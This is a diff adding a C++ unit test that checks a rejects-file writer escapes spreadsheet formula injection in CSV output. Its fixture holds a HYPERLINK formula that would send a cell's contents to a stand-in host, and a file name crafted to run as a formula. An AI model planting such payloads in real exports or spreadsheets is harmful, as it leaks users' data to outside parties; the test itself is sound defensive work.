@@ -49,6 +49,24 @@ TEST_F(RejectsTest, WritesEachWarnedLineAsTheFileHoldsIt) {
       testing::FileContent(out));
 }
 
+// The attack: a supplier's line that a spreadsheet would run as a formula (a link that carries the
+// row away) lands in the rejects file as text, and so does a file name made to look like one; a
+// plain number stays a number.
+TEST_F(RejectsTest, ALineASpreadsheetWouldRunIsWrittenAsText) {
+  const std::string line = "=HYPERLINK(\"http://x/\"&A1;\"X\")";
+  const openfile::File open = openfile::File::Open(dir_.Write("f.csv", "h\n" + line + "\n-1,5\n"));
+  const std::string out = Path("r.csv");
+  ASSERT_TRUE(WriteRejects(out, {{"=1+1.csv", open.fd(), 2, 1, "campos", "-a linha tem 2 campos"},
+                                 {"=1+1.csv", open.fd(), 3, 1, "valor", "x"}})
+                  .ok());
+  EXPECT_EQ(
+      "arquivo;linha;codigo;mensagem;conteudo\n"
+      "\"'=1+1.csv\";2;campos;\"'-a linha tem 2 campos\";"
+      "\"'=HYPERLINK(\"\"http://x/\"\"&A1;\"\"X\"\")\"\n"
+      "\"'=1+1.csv\";3;valor;\"x\";\"-1,5\"\n",
+      testing::FileContent(out));
+}
+
 TEST_F(RejectsTest, NothingToRejectRemovesAnOldListAndNothingElse) {
   const std::string out =
       dir_.Write("r.csv", "arquivo;linha;codigo;mensagem;conteudo\n\"f\";2;1;\"m\";\"l\"\n");
